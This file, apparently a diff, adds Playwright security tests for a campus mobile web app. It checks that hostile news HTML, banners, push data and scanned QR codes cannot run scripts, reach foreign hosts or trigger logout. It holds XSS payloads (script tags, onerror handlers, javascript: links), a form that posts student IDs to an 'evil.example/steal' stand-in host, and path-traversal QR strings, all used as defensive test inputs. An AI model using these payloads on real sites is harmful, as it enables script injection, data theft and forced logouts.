@@ -1,0 +1,255 @@
+// Server data and scanned codes are untrusted. Each row feeds one kind of
+// hostile input through the sandbox (its seed switch, its push channel, the
+// student's camera) and checks the same four things: no script of it runs,
+// nothing leaves for a foreign host, its screen opens within a second, and the
+// screen stays usable.
+import type { Page } from '@playwright/test';
+import { test, expect, type PageErrors, type WorkerEnv } from './support/fixtures';
+import { signIn } from './support/session';
+import { push } from './support/push';
+import { qrImage } from './support/fakeCamera';
+import { studentScanning } from './support/scanning';
+import { opensWithin, seedRecords, watchHostile, type HostileWatch } from './support/hostile';
+import { MARKET_WEBAPP_ORIGIN } from '../sandbox/seed/market';
+
+const HOME = '[data-route="/"]';
+const LONG = 100_000;
+const REJECTED = 'Pastikan anda hanya men-scan qr yang diberikan oleh dosen';
+
+const SCRIPTED_HTML =
+  '<p>Berita biasa.</p>' +
+  '<script>window.__pwned = "script"; alert(1)</script>' +
+  '<img src="/none.png" onerror="window.__pwned = \'onerror\'">' +
+  '<svg onload="alert(2)"><circle r="1"/></svg>' +
+  '<a href="javascript:alert(3)">tautan js</a> ' +
+  '<a href=" JaVaScRiPt:alert(4)">tautan js dua</a> ' +
+  '<a href="data:text/html,&lt;script&gt;alert(5)&lt;/script&gt;">tautan data</a> ' +
+  '<a href="#" onclick="alert(6)">tautan klik</a>' +
+  '<iframe src="javascript:alert(7)"></iframe>' +
+  '<form action="https://evil.example/steal"><input name="nim" value="x"><button>Kirim</button></form>' +
+  '<img src="https://evil.example/track.png" alt="">' +
+  '<p>Akhir berita.</p>';
+
+/** About 1 MB of ordinary news HTML. */
+const MEGABYTE_HTML = Array.from(
+  { length: 5_000 },
+  (_, i) => `<p>Paragraf ${i}: kegiatan kampus <b>terbuka</b> untuk <a href="#p${i}">seluruh</a> sivitas akademika.</p>`,
+).join('').padEnd(1_000_000, ' ');
+
+const newsList = (page: Page) => page.locator(HOME).getByRole('region', { name: 'Berita Terbaru' });
+const detail = (page: Page) => page.locator('[data-route="DetailBerita"]');
+
+async function openHome(page: Page) {
+  await page.goto('/');
+  await expect(page.locator(HOME).getByRole('button', { name: 'Masuk', exact: true })).toBeVisible();
+}
+
+/** Opens the newest news item (the seeded one, id 127) from the signed-out home, timed. */
+async function openNewest(page: Page) {
+  await openHome(page);
+  await expect(newsList(page).getByRole('button').nth(1)).toBeVisible();
+  await opensWithin(() => newsList(page).getByRole('button').nth(1).click(), detail(page).locator('article').first());
+}
+
+async function backHome(page: Page) {
+  await page.goBack();
+  await expect(page.locator(HOME).getByRole('button', { name: 'Masuk', exact: true })).toBeVisible();
+}
+
+/** Opens a banner of the signed-out home in the photo viewer, timed. */
+async function openBanner(page: Page, title: string) {
+  await openHome(page);
+  const banner = page.locator(HOME).getByRole('region', { name: 'Banner' }).getByRole('button', { name: title });
+  await opensWithin(() => banner.click(), page.getByTestId('photo-viewer-caption'));
+}
+
+async function closeViewer(page: Page) {
+  await page.getByTestId('photo-viewer').getByRole('button', { name: 'Kembali' }).click();
+  await expect(page.getByTestId('photo-viewer')).toHaveCount(0);
+}
+
+interface Row {
+  name: string;
+  run(page: Page, env: WorkerEnv, watch: HostileWatch, pageErrors: PageErrors): Promise<void>;
+}
+
+const rows: Row[] = [
+  {
+    name: 'news HTML with scripts, event handlers, javascript: and data: links',
+    async run(page, env, _watch, pageErrors) {
+      // Parsing it in the sanitiser makes the page policy report the handlers and the foreign picture it refuses.
+      pageErrors.allow(/violates the following Content Security Policy directive/);
+      // Its "/none.png" is not there: the app's own server answers 404.
+      pageErrors.allow(/Failed to load resource: the server responded with a status of 404/);
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content: SCRIPTED_HTML }]);
+      await openNewest(page);
+      const article = detail(page).getByRole('article').first();
+      await expect(article.getByText('Akhir berita.')).toBeVisible();
+      for (const name of ['tautan js', 'tautan js dua', 'tautan data', 'tautan klik']) {
+        await article.getByText(name, { exact: true }).click();
+      }
+      await expect(page.locator('[data-route="WebViewScreen"]')).toHaveCount(0);
+      await backHome(page);
+    },
+  },
+  {
+    name: `a news body of ${LONG} characters with unclosed markup`,
+    async run(page, env) {
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content: 'x<y '.repeat(LONG / 4) }]);
+      await openNewest(page);
+      await expect(detail(page).getByRole('article').first()).toContainText('x<y x<y');
+      await backHome(page);
+    },
+  },
+  {
+    name: 'a page of news HTML bodies of 1 MB each',
+    async run(page, env) {
+      // The first page: the ten newest items.
+      const page1 = Array.from({ length: 10 }, (_, i) => ({ id: 127 - i, content: MEGABYTE_HTML }));
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', page1);
+      await openNewest(page);
+      await expect(detail(page).locator('article').first().getByText('Paragraf 4999', { exact: false })).toBeAttached();
+      await backHome(page);
+    },
+  },
+  {
+    name: `a news title of ${LONG} characters`,
+    async run(page, env) {
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, title: 'Judul'.repeat(LONG / 5) }]);
+      await openNewest(page);
+      await backHome(page);
+    },
+  },
+  {
+    name: `a news link of ${LONG} characters`,
+    async run(page, env, _watch, pageErrors) {
+      // The web app's server refuses an address that long; the frame shows its answer.
+      pageErrors.allow(/status of 431/);
+      const href = `${MARKET_WEBAPP_ORIGIN}/webapp/${'a'.repeat(LONG)}`;
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'news', [{ id: 127, content: `<p>Baca <a href="${href}">tautan panjang</a>.</p>` }]);
+      await openNewest(page);
+      const web = page.locator('[data-route="WebViewScreen"]');
+      await opensWithin(() => detail(page).getByRole('link', { name: 'tautan panjang' }).click(), web);
+      await web.getByRole('button', { name: 'Tutup' }).click();
+      await expect(detail(page)).toBeVisible();
+    },
+  },
+  {
+    name: 'banner and caption links with javascript:',
+    async run(page, env) {
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'banners', [
+        { id: 1, url: 'javascript:alert(1)', caption: '<img src=x onerror=alert(2)> javascript:alert(3)' },
+      ]);
+      await openBanner(page, 'Penerimaan Mahasiswa Baru');
+      const caption = page.getByTestId('photo-viewer-caption');
+      await expect(caption).toContainText('<img src=x onerror=alert(2)> javascript:alert(3)');
+      await expect(caption).toContainText('Selengkapnya: javascript:alert(1)');
+      await expect(caption.getByRole('link')).toHaveCount(0);
+      await caption.getByText('javascript:alert(1)').click();
+      await closeViewer(page);
+    },
+  },
+  {
+    name: `a banner link and caption of ${LONG} characters`,
+    async run(page, env) {
+      await seedRecords(env.sandbox.urls.mobile, 'news', 'banners', [{ id: 1, url: 'a'.repeat(LONG), caption: 'b'.repeat(LONG) }]);
+      await openBanner(page, 'Penerimaan Mahasiswa Baru');
+      const caption = page.getByTestId('photo-viewer-caption');
+      await expect(caption.getByRole('link')).toHaveCount(0);
+      // The caption scrolls under the back arrow, which stays in reach.
+      await caption.evaluate((el) => el.scrollTo(0, el.scrollHeight));
+      await expect(caption.getByText(/^Selengkapnya: a+$/)).toBeInViewport();
+      await closeViewer(page);
+    },
+  },
+  {
+    name: 'push data with markup and right-to-left text',
+    async run(page, env) {
+      await page.context().grantPermissions(['notifications']);
+      await page.goto('/');
+      await signIn(page, 'mahasiswa', 'mahasiswa123');
+      const ip = '<img src=x onerror="window.__pwned=1">10.0.0.7';
+      const code = '\u202E4829<script>alert(1)</script>13';
+      const codePage = page.locator('[data-route="HalamanUserLoginAuthenticator"]');
+      await push(env.sandbox.urls.misc, 'mahasiswa', {
+        data: { type: 'token', ip, notoken: code },
+        notification: { title: '<b onmouseover="alert(2)">Percobaan Login</b>', body: '\u202Eتسجيل الدخول <img src=x onerror=alert(3)>' },
+      });
+      await expect(codePage).toContainText(ip);
+      await expect(codePage.getByTestId('sign-in-code')).toHaveText(code);
+      await page.goBack();
+      await expect(codePage).toHaveCount(0);
+      await expect(page.getByTestId('halaman-beranda')).toBeVisible();
+    },
+  },
+  {
+    name: 'launcher entries on foreign hosts open without the token',
+    async run(page, env, watch) {
+      const foreign = ['https://phish.example.com/phish', 'https://evil-apps.norvale.test/phish'];
+      await seedRecords(
+        env.sandbox.urls.mobile,
+        'market',
+        'preinstalled.public',
+        foreign.map((link, i) => ({ app_id: i + 1, link, link_update_security: link })),
+      );
+      const answer = page.waitForResponse((r) => r.url().includes('/v2/auth/login'));
+      await page.goto('/');
+      await signIn(page, 'mahasiswa', 'mahasiswa123');
+      const token = ((await (await answer).json()) as { data: { ssoToken: string } }).data.ssoToken;
+      const web = page.locator('[data-route="WebViewScreen"]');
+      for (const name of ['Portal Demo', 'Kalender Akademik']) {
+        await opensWithin(() => page.getByTestId('grid-apps').getByRole('button', { name, exact: true }).click(), web);
+        await expect(web.frameLocator('iframe').getByText('Halaman luar')).toBeVisible();
+        await web.getByRole('button', { name: 'Tutup' }).click();
+        await expect(web).toHaveCount(0);
+      }
+      expect(watch.foreign).toEqual(foreign);
+      expect(watch.foreign.join(' ')).not.toContain(token);
+      // These rows expect their own foreign pages and nothing else.
+      watch.foreign.length = 0;
+    },
+  },
+];
+
+for (const row of rows) {
+  test(row.name, async ({ page, env, pageErrors }) => {
+    const watch = await watchHostile(page, env.sandbox.urls.misc);
+    await row.run(page, env, watch, pageErrors);
+    expect(await watch.scripted(), 'a script of the data ran').toBe(false);
+    expect(watch.foreign, 'requests to foreign hosts').toEqual([]);
+  });
+}
+
+/** Scanned texts the student's scanner must refuse without sending anything, for a mobile API base. */
+const REFUSED_CODES: [string, (mobile: string) => string][] = [
+  ['another host', () => 'https://evil.example/qrcode/abc123'],
+  ['our host as a user part of another', (mobile) => `${mobile}@evil.example/qrcode/abc123`],
+  ['dot segments', (mobile) => `${mobile}/qrcode/../v2/auth/logout`],
+  ['encoded dots', (mobile) => `${mobile}/qrcode/%2e%2e/v2/auth/logout`],
+  ['a query', (mobile) => `${mobile}/qrcode/abc123?next=https://evil.example`],
+  // As long as a code the test camera's 640×480 picture can still resolve.
+  ['a long path', (mobile) => `${mobile}/qrcode/${'../'.repeat(60)}v2/auth/logout`],
+];
+
+for (const [name, codeFor] of REFUSED_CODES) {
+  test(`a scanned code with ${name} is refused without a request`, async ({ env }) => {
+    test.setTimeout(90_000);
+    let watch: HostileWatch | undefined;
+    const student = await studentScanning(qrImage(codeFor(env.sandbox.urls.mobile)), env.appUrl, async (page) => {
+      watch = await watchHostile(page, env.sandbox.urls.misc);
+    });
+    try {
+      const sheet = student.page.getByTestId('presensi-result');
+      await expect(sheet.getByText(REJECTED)).toBeVisible({ timeout: 20_000 });
+      const sent = env.sandbox.state.requests.filter((r) => r.path.startsWith('/qrcode/') || r.path === '/v2/auth/logout');
+      expect(sent).toEqual([]);
+      await sheet.getByRole('button', { name: 'Selesai' }).click();
+      await expect(student.page.locator('[data-route="/presensi"]')).toBeVisible();
+      expect(await watch!.scripted()).toBe(false);
+      expect(watch!.foreign).toEqual([]);
+      expect(student.errors).toEqual([]);
+    } finally {
+      await student.browser.close();
+    }
+  });
+}
